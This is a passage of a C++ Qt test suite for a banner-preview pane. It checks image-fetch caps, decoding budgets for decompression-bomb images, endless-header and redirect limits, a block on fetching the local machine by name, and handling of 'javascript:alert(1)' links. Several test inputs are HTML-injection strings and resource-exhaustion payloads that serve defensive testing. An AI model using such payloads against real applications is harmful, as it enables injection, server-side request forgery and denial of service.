    void manyImagesAreBounded()
    {
        QString many = QStringLiteral("x\">");
        for (int i = 0; i < 3 * ImageLimits::maxFetched; ++i)
            many += QStringLiteral("<img src=\"http://host%1.example.org/i.png\" width=\"1\" height=\"1\">").arg(i);
        generate(many + QStringLiteral("<a href=\""), QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
        QTRY_COMPARE_WITH_TIMEOUT(m_proxy.requests().size(), ImageLimits::maxFetched, 10000);
        QTest::qWait(500);
        QCOMPARE(m_proxy.requests().size(), ImageLimits::maxFetched);
        // The first ones, in the document's order; the banner comes after them all.
        QCOMPARE(m_proxy.requests().first(), QStringLiteral("http://host0.example.org/i.png"));
        QVERIFY(!m_proxy.requests().contains(gameTracker));
    }

    void anAnimatedBannerAnimates()
    {
        QFile gif(QStringLiteral(KORVANE_TEST_DATA "/two-frames.gif"));
        QVERIFY(gif.open(QIODevice::ReadOnly));
        m_proxy.setImage(gif.readAll());
        const QString address = QStringLiteral("http://cs-master.ru/userbar/10.0.0.5:27015:cs16.gif");
        generate(QStringLiteral("index.html"), QStringLiteral("10.0.0.5"), QStringLiteral("27015"), 9);
        // Its two frames, red and green, take turns on the screen.
        QSet<QRgb> seen;
        // The lambda is run again and again until two colours have been seen, adding to the set
        // each time. Comparing the set afterwards also rules out any other colour, such as a blend
        // of the two frames.
        QTRY_VERIFY_WITH_TIMEOUT(
            [&] {
                const QImage frame = images()->frame(address);
                if (!frame.isNull())
                    seen << (frame.pixel(0, 0) & 0xffffff);
                return seen.size() >= 2;
            }(),
            10000);
        QCOMPARE(seen, (QSet<QRgb>{0xff0000, 0x00ff00}));
        QTRY_VERIFY_WITH_TIMEOUT(paints(qRgb(0xff, 0, 0)), 5000);
        QTRY_VERIFY_WITH_TIMEOUT(paints(qRgb(0, 0xff, 0)), 5000);
        QCOMPARE(m_proxy.requests(), QStringList{address});
    }

    void aSessionOfGeneratesCostsWhatOneCosts()
    {
        // 1000 x 1000, two frames at 10 a second: every animation left running shows in both.
        m_proxy.setImage(dataFile("large-two-frames.gif"));
        const QString address = QStringLiteral("http://cs-master.ru/userbar/10.0.0.5:27015:cs16.gif");
        const auto generateAndWait = [&] {
            QSignalSpy settled(images(), &PreviewImages::settled);
            generate(QStringLiteral("index.html"), QStringLiteral("10.0.0.5"), QStringLiteral("27015"), 9);
            QTRY_VERIFY_WITH_TIMEOUT(!settled.isEmpty(), 10000);
            QCOMPARE(settled.first(), (QVariantList{1, 0}));
        };
        const auto cpuOverTwoSeconds = [] {
            const double start = cpuSeconds();
            QTest::qWait(2000);
            return cpuSeconds() - start;
        };
        generateAndWait();
        QTest::qWait(500);
        const double cpuAfterOne = cpuOverTwoSeconds();
        const qint64 memoryAfterOne = residentKib();
        for (int i = 1; i < 20; ++i)
            generateAndWait();
        QTest::qWait(500);
        const double cpuAfterTwenty = cpuOverTwoSeconds();
        const qint64 memoryAfterTwenty = residentKib();
        qInfo("CPU over 2 s after 1 Generate %.3f s, after 20 %.3f s; resident memory %lld KiB, then %lld KiB",
              cpuAfterOne, cpuAfterTwenty, memoryAfterOne, memoryAfterTwenty);
        QVERIFY(!images()->frame(address).isNull());
        QVERIFY2(cpuAfterTwenty < 3 * cpuAfterOne + 0.3, "the animations of earlier Generates still run");
        QVERIFY2(memoryAfterTwenty < memoryAfterOne + 48 * 1024, "earlier Generates' images are still held");
    }

    void decodingIsBounded_data()
    {
        QTest::addColumn<QByteArray>("bytes");
        // The colours the image is seen in after a while: none when it is missing.
        QTest::addColumn<QSet<QRgb>>("colours");
        QImage mono(5600, 5600, QImage::Format_Mono);
        mono.fill(1);
        // Its directory says 256 x 256; it holds 31 megapixels.
        QTest::newRow("icon larger than its header says")
            << RecordingProxy::icoAround(RecordingProxy::pngOf(mono)) << QSet<QRgb>{};
        QImage wide(ImageLimits::maxPixels / 1000 + 1, 1000, QImage::Format_Mono);
        wide.fill(1);
        QTest::newRow("one pixel row too many") << RecordingProxy::pngOf(wide) << QSet<QRgb>{};
        // 2048 x 2048, five frames: more than the document may decode; the first stands still.
        QTest::newRow("frames beyond the budget") << dataFile("large-five-frames.gif") << QSet<QRgb>{0xff0000};
        QTest::newRow("frames within it") << dataFile("two-frames.gif") << QSet<QRgb>{0xff0000, 0x00ff00};
        // 4 MB, 4096 x 4096, whose scans took minutes to decode.
        QImage dark(4096, 4096, QImage::Format_RGB32);
        dark.fill(QColor(0x1d, 0x23, 0x2b));
        QTest::newRow("progressive JPEG of 118,895 scans")
            << RecordingProxy::progressiveJpegOf(dark, 118895) << QSet<QRgb>{};
    }

    void decodingIsBounded()
    {
        QFETCH(QByteArray, bytes);
        QFETCH(QSet<QRgb>, colours);
        m_proxy.setImage(bytes);
        QSignalSpy settled(images(), &PreviewImages::settled);
        generate(QStringLiteral("index.html"), QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
        QTRY_VERIFY_WITH_TIMEOUT(!settled.isEmpty(), 20000);
        // No colours stands for an image refused: settled then reports 0 loaded and 1 failed,
        // otherwise 1 and 0. An animation cut to its first frame counts as loaded.
        QCOMPARE(settled.first(), (QVariantList{int(!colours.isEmpty()), int(colours.isEmpty())}));
        // Looked at for 1.5 s, at a pace out of step with any frame's.
        QSet<QRgb> seen;
        for (int i = 0; i < 50; ++i) {
            const QImage frame = images()->frame(gameTracker);
            if (!frame.isNull())
                seen << (frame.pixel(0, 0) & 0xffffff);
            QTest::qWait(30);
        }
        // Equality checks both ways: an image standing still may show nothing but its first frame,
        // and an animation must show both of its own.
        QCOMPARE(seen, colours);
    }

    void manyLargeImagesStayWithinTheBudget_data()
    {
        QTest::addColumn<QByteArray>("bytes");
        QImage large(4096, 4096, QImage::Format_RGB32);
        large.fill(Qt::blue);
        QImage icon(5600, 5600, QImage::Format_RGB32);
        icon.fill(Qt::red);
        // Each of them once took 64 MiB or more of decoded pixels, 1 GB or more for sixteen.
        QTest::newRow("4096 x 4096 pictures") << RecordingProxy::pngOf(large);
        QTest::newRow("icons larger than their header says") << RecordingProxy::icoAround(RecordingProxy::pngOf(icon));
        QTest::newRow("animations of large frames") << dataFile("large-five-frames.gif");
    }

    void manyLargeImagesStayWithinTheBudget()
    {
        QFETCH(QByteArray, bytes);
        m_proxy.setImage(bytes);
        QSignalSpy settled(images(), &PreviewImages::settled);
        const auto [before, peak] = generateManyImages(settled, QStringLiteral("i\" width=\"10\" height=\"10"));
        qInfo("resident memory %lld KiB before, peak %lld KiB", before, peak);
        QCOMPARE(m_proxy.requests().size(), ImageLimits::maxFetched);
        // What the budget holds, one image being decoded and the bytes fetched, with room for
        // the address sanitizer's quarantine of freed memory.
        QVERIFY2(peak - before < 600 * 1024, "decoded images beyond the budget");
        // At most four 2048 x 2048 frames fit in the budget.
        QVERIFY(settled.first().first().toInt() <= 4);
    }

    void manyTinyFramesStayWithinTheBudget()
    {
        // As an audit served them: sixteen GIFs of 4 MiB, each of 279,000 frames of 1 x 1, which
        // once took 1.09 GB, and about 950 MB after the next Generate.
        m_proxy.setImage(RecordingProxy::gifOfFrames(279000));
        QSignalSpy settled(images(), &PreviewImages::settled);
        const auto [before, peak] = generateManyImages(settled, QStringLiteral("i.gif"));
        // Each shows its first frame and stands still; the banner is one image too many.
        QCOMPARE(settled.first(), (QVariantList{ImageLimits::maxFetched, 1}));
        QVERIFY2(images()->refusal(QStringLiteral("http://host0.example.org/i.gif")).contains(u"frames"),
                 qPrintable(images()->refusal(QStringLiteral("http://host0.example.org/i.gif"))));

        // The next Generate gives back what they took.
        settled.clear();
        m_proxy.setImage({});
        generate(QStringLiteral("index.html"), QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
        QTRY_VERIFY_WITH_TIMEOUT(!settled.isEmpty(), 10000);
        QVERIFY(shows(gameTracker));
        const qint64 after = residentKib();
        qInfo("resident memory %lld KiB before, peak %lld KiB, %lld KiB after the next Generate", before, peak, after);
        // The bytes fetched and what the decoder reads of them.
        QVERIFY2(peak - before < 300 * 1024 + quarantineKib, "frames beyond what they cost");
        QVERIFY2(after - before < 100 * 1024, "the images' memory is still held");
    }

    void anEndlessHeadIsCutShort_data()
    {
        QTest::addColumn<int>("answer");
        // What an audit's server sent: each once took the process to about 4 GB in 30 s.
        QTest::newRow("a header line without end") << int(RecordingProxy::Answer::EndlessHeader);
        QTest::newRow("header lines without end") << int(RecordingProxy::Answer::EndlessHeaders);
        QTest::newRow("interim responses without end") << int(RecordingProxy::Answer::EndlessInterim);
    }

    void anEndlessHeadIsCutShort()
    {
        QFETCH(int, answer);
        m_proxy.setAnswer(RecordingProxy::Answer(answer));
        QSignalSpy settled(images(), &PreviewImages::settled);
        resetPeakMemory();
        const qint64 before = memoryKib("VmRSS");
        generate(QStringLiteral("index.html"), QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
        // Missing long before its 30 s are up, the connection closed.
        QTRY_VERIFY_WITH_TIMEOUT(!settled.isEmpty(), 10000);
        QCOMPARE(settled.first(), (QVariantList{0, 1}));
        QTRY_COMPARE(m_proxy.openConnections(), 0);
        const qint64 peak = memoryKib("VmHWM");
        qInfo("resident memory %lld KiB before, peak %lld KiB", before, peak);
        QVERIFY2(peak - before < 64 * 1024, "the head was taken beyond its bound");

        // The next Generate shows its banner.
        m_proxy.setAnswer(RecordingProxy::Answer::Image);
        generate(QStringLiteral("a.ru"), QStringLiteral("10.0.0.6"), QStringLiteral("2"));
        QTRY_VERIFY_WITH_TIMEOUT(
            shows(QStringLiteral("http://cache.gametracker.com/server_info/10.0.0.6:2/b_560_95_1.png")), 10000);
    }

    void redirectChainsAreFollowedHopByHop_data()
    {
        QTest::addColumn<int>("hops");
        for (int hops = 1; hops <= ImageLimits::maxRedirects + 1; ++hops)
            QTest::addRow("%d", hops) << hops;
    }

    void redirectChainsAreFollowedHopByHop()
    {
        QFETCH(int, hops);
        QList<QByteArray> locations;
        QStringList chain{gameTracker};
        for (int hop = 1; hop <= hops; ++hop) {
            // Absolute and relative, on the same host and on others.
            const QString next = hop % 2 ? QStringLiteral("http://hop%1.example.org/banner.png").arg(hop)
                                         : QStringLiteral("/hop%1.png").arg(hop);
            locations << next.toLatin1();
            chain << QUrl(chain.back()).resolved(QUrl(next)).toString();
        }
        m_proxy.setAnswer(RecordingProxy::Answer::Redirect);
        m_proxy.setRedirects(locations);
        QSignalSpy settled(images(), &PreviewImages::settled);
        generate(QStringLiteral("index.html"), QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
        QTRY_VERIFY_WITH_TIMEOUT(!settled.isEmpty(), 10000);
        const bool followed = hops <= ImageLimits::maxRedirects;
        QCOMPARE(settled.first(), (QVariantList{int(followed), int(!followed)}));
        QCOMPARE(shows(gameTracker), followed);
        // Each hop asked for once; the one beyond the last allowed never.
        if (!followed)
            chain.removeLast();
        QCOMPARE(m_proxy.requests(), chain);
    }

    void aFetchEndsAtItsDeadline_data()
    {
        QTest::addColumn<int>("answer");
        QTest::addColumn<int>("delay");
        QTest::newRow("a byte at a time") << int(RecordingProxy::Answer::Trickle) << 0;
        QTest::newRow("slow redirects") << int(RecordingProxy::Answer::Redirect) << 400;
    }

    void aFetchEndsAtItsDeadline()
    {
        QFETCH(int, answer);
        QFETCH(int, delay);
        // Each hop comes in good time; all five together do not.
        m_proxy.setAnswer(RecordingProxy::Answer(answer));
        m_proxy.setRedirects(QList<QByteArray>(ImageLimits::maxRedirects, "/next.png"));
        m_proxy.setDelay(delay);
        images()->setDeadline(1500);
        QSignalSpy settled(images(), &PreviewImages::settled);
        generate(QStringLiteral("index.html"), QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
        QTRY_VERIFY_WITH_TIMEOUT(!settled.isEmpty(), 10000);
        QCOMPARE(settled.first(), (QVariantList{0, 1}));
        QTRY_COMPARE(m_proxy.openConnections(), 0);
        QVERIFY(m_proxy.requests().size() <= ImageLimits::maxRedirects);
    }

    void thisMachineIsNotFetchedByName_data()
    {
        QTest::addColumn<QString>("scheme");
        QTest::addColumn<bool>("redirected");
        QTest::newRow("named") << "http" << false;
        QTest::newRow("named, https") << "https" << false;
        QTest::newRow("redirected to from the web") << "http" << true;
    }

    // The server listens on the machine's own loopback address, and its count of connections must
    // stay 0: refusing the image after connecting would be too late. With a redirect the image is
    // looked up under the banner's address, as that is what the document names.
    void thisMachineIsNotFetchedByName()
    {
        QFETCH(QString, scheme);
        QFETCH(bool, redirected);
        // This machine's own name, which no_proxy lets the pane resolve itself.
        const auto [name, address] = localName();
        if (name.isEmpty())
            QSKIP("this machine's name does not resolve to loopback addresses only");
        RecordingProxy local(address);
        const QString secret = QStringLiteral("%1://%2:%3/secret.png").arg(scheme, name).arg(local.serverPort());
        QString site = QStringLiteral("index.html");
        if (redirected) {
            m_proxy.setAnswer(RecordingProxy::Answer::Redirect);
            m_proxy.setRedirect(secret.toLatin1());
        } else {
            site = QStringLiteral("x\"><img src=\"%1\"><a href=\"").arg(secret);
        }
        QSignalSpy settled(images(), &PreviewImages::settled);
        generate(site, QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
        QTRY_VERIFY_WITH_TIMEOUT(!settled.isEmpty(), 10000);
        QVERIFY(images()->frame(redirected ? gameTracker : secret).isNull());
        QCOMPARE(local.connections(), 0);
        // Nor was it left to the proxy.
        QVERIFY(!m_proxy.requests().contains(secret));
    }

    void aNameResolvedHereIsFetchedFromTheAddressChecked()
    {
        const auto [name, address] = localName();
        if (name.isEmpty())
            QSKIP("this machine's name does not resolve to loopback addresses only");
        // The local server stands in for a public host of that name.
        RecordingProxy local(address);
        images()->setAddressRule([checked = HostAddress::fromText(address.toString())](const HostAddress& resolved) {
            return resolved == checked;
        });
        const QString origin = QStringLiteral("%1:%2").arg(name).arg(local.serverPort());
        const QString image = QStringLiteral("http://%1/start.png").arg(origin);
        local.setAnswer(RecordingProxy::Answer::Redirect);
        local.setRedirects({"http://" + origin.toLatin1() + "/hop1.png", "/hop2.png", "hop3.png"});
        QSignalSpy settled(images(), &PreviewImages::settled);
        generate(QStringLiteral("x\"><img src=\"%1\"><a href=\"").arg(image), QStringLiteral("10.0.0.5"),
                 QStringLiteral("27015"));
        QTRY_VERIFY_WITH_TIMEOUT(!settled.isEmpty(), 10000);
        QVERIFY(shows(image));
        // Asked for by name at every hop, each once.
        QCOMPARE(local.requests(), (QStringList{"/start.png", "/hop1.png", "/hop2.png", "/hop3.png"}));
        QCOMPARE(local.hosts(), QStringList(4, origin));

        // Over TLS, the certificate is asked for by the name too (the name the client's first
        // message gives; the server here answers no TLS).
        local.clearRequests();
        generate(QStringLiteral("x\"><img src=\"https://%1/\"><a href=\"").arg(origin), QStringLiteral("10.0.0.5"),
                 QStringLiteral("27015"));
        QTRY_VERIFY_WITH_TIMEOUT(local.received().contains(name.toLatin1()), 10000);
        QVERIFY(local.requests().isEmpty());
    }

    void noHttp2IsOfferedThroughTheProxy()
    {
        // The proxy lets the tunnel through to nowhere: what the pane sends first into it is its
        // TLS ClientHello, whose ALPN says which protocols it would speak.
        m_proxy.setAnswer(RecordingProxy::Answer::Tunnel);
        generate(QStringLiteral("x\"><img src=\"https://images.example.org/b.png\"><a href=\""),
                 QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
        // Asked again until the first record has arrived whole; before that alpnOffered() gives
        // nothing, and the dereference below would have no value to take.
        QTRY_VERIFY_WITH_TIMEOUT(alpnOffered(m_proxy.tunnelled()).has_value(), 10000);
        // For an https address the client asks a proxy to connect to a host and port, which is why
        // the entry has no scheme or path.
        QVERIFY(m_proxy.requests().contains(QStringLiteral("images.example.org:443")));
        const QList<QByteArray> offered = *alpnOffered(m_proxy.tunnelled());
        qInfo("ALPN offers: %s", offered.join(' ').constData());
        // Only h2 is ruled out: http/1.1, or no ALPN at all, passes.
        QVERIFY2(!offered.contains("h2"), offered.join(' ').constData());
    }

    void aClickOnTheBannerGoesToTheDesktopBrowser_data()
    {
        QTest::addColumn<QString>("site");
        QTest::addColumn<QList<QUrl>>("opened");
        QTest::newRow("web site") << "http://example.org/" << QList<QUrl>{QUrl(QStringLiteral("http://example.org/"))};
        QTest::newRow("secure web site") << "https://example.org/a?b=1"
                                         << QList<QUrl>{QUrl(QStringLiteral("https://example.org/a?b=1"))};
        QTest::newRow("a relative address is a local file") << "index.html" << QList<QUrl>{};
        QTest::newRow("another scheme") << "ftp://example.org/" << QList<QUrl>{};
        QTest::newRow("a script address") << "javascript:alert(1)" << QList<QUrl>{};
    }

    void aClickOnTheBannerGoesToTheDesktopBrowser()
    {
        QFETCH(QString, site);
        QFETCH(QList<QUrl>, opened);
        generate(site, QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
        QTRY_VERIFY_WITH_TIMEOUT(shows(gameTracker), 10000);
        // The banner is the first thing in the document, 560 x 95 from near the top left corner,
        // so this point lies on it.
        QTest::mouseClick(pane()->viewport(), Qt::LeftButton, {}, QPoint(20, 20));
        if (opened.isEmpty())
            QTest::qWait(300);
        else
            QTRY_COMPARE_WITH_TIMEOUT(m_opened, opened, 5000);
        QCOMPARE(m_opened, opened);
        // The click must not lead the pane itself away from the file, nor cost it the image.
        QCOMPARE(pane()->url(), QUrl::fromLocalFile(resultPath()));
        QVERIFY(shows(gameTracker));
    }

    // Over the banner the tooltip tells where its link goes; a relative one is still a link, as on
    // the site, and its tooltip says where it takes a visitor.
    void theTooltipTellsWhereTheLinkGoes_data()
    {
        QTest::addColumn<QString>("site");
        QTest::addColumn<QString>("hint");
        QTest::addColumn<bool>("opens");
        QTest::newRow("a web site") << "https://my-clan.example/forum/"
                                    << "https://my-clan.example/forum/" << true;
        QTest::newRow("backslashes") << "https:\\\\my-clan.example\\forum\\"
                                     << "https://my-clan.example/forum/" << true;
        QTest::newRow("a trailing no-break space")
            << QStringView(u"https://my-clan.example/\u00a0").toString() << "https://my-clan.example/%C2%A0" << true;
        QTest::newRow("no scheme") << "my-clan.example/forum"
                                   << "Относительная ссылка «my-clan.example/forum»" << false;
        QTest::newRow("the untouched prompt") << "Введите адрес сайта"
                                              << "Относительная ссылка «Введите адрес сайта»" << false;
        QTest::newRow("scheme-relative") << "//my-clan.example/forum/"
                                         << "https://my-clan.example/forum/" << false;
        QTest::newRow("markup is text") << "<b>x</b>"
                                        << "«<b>x</b>»" << false;
    }

    void theTooltipTellsWhereTheLinkGoes()
    {
        QFETCH(QString, site);
        QFETCH(QString, hint);
        QFETCH(bool, opens);
        generate(site, QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
        QTRY_VERIFY_WITH_TIMEOUT(shows(gameTracker), 10000);
        const QPoint onBanner(20, 20);
        QHelpEvent help(QEvent::ToolTip, onBanner, pane()->viewport()->mapToGlobal(onBanner));
        QCoreApplication::sendEvent(pane()->viewport(), &help);
        QTRY_VERIFY(QToolTip::isVisible());
        const QString shown = QTextDocumentFragment::fromHtml(QToolTip::text()).toPlainText();
        QVERIFY2(shown.contains(hint), qPrintable(shown));
        QToolTip::hideText();
        QTest::mouseClick(pane()->viewport(), Qt::LeftButton, {}, onBanner);
        if (opens)
            QTRY_COMPARE(m_opened.size(), 1);
        else
            QTest::qWait(300);
        QCOMPARE(m_opened.size(), opens ? 1 : 0);
    }

    void aFileThatCannotBeReadShowsInThePane()
    {
        generate(QStringLiteral("index.html"), QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
        QTRY_VERIFY_WITH_TIMEOUT(shows(gameTracker), 10000);
        // Gone before the pane reads it: the pane says so, the window goes on.
        QSignalSpy shown(pane(), &PreviewPane::shown);
        // Called directly, as a click would write the file again. No file has this name, which the
        // pane meets as it would one removed in between.
        pane()->showPreview(resultPath() + QStringLiteral(".gone"));
        QTRY_COMPARE(shown.size(), 1);
        QVERIFY(pane()->toPlainText().contains(QStringLiteral("result.html.gone")));
        QVERIFY(images()->frame(gameTracker).isNull());
        QCOMPARE(m_boxes, QStringList());
    }
};

// A main() of its own, because the test takes the proxy as an argument. The order matters: the
// proxy must have its port before that goes into the environment, the environment must be set
// before a form is opened, and the application and the proxy have to outlive the test that uses
// them.
int main(int argc, char** argv)
{
    TestApplication app(argc, argv);
    RecordingProxy proxy;
    // The desktop's proxy setting, which the pane follows as a browser does.
    qputenv("http_proxy", "http://127.0.0.1:" + QByteArray::number(proxy.serverPort()));
    qputenv("https_proxy", "http://127.0.0.1:" + QByteArray::number(proxy.serverPort()));
    // The desktop's exceptions: this machine's own name is asked for without the proxy.
    qputenv("no_proxy", QHostInfo::localHostName().toLatin1());
    PreviewTest test(proxy);
    return QTest::qExec(&test, argc, argv);
}

#include "PreviewTest.moc"
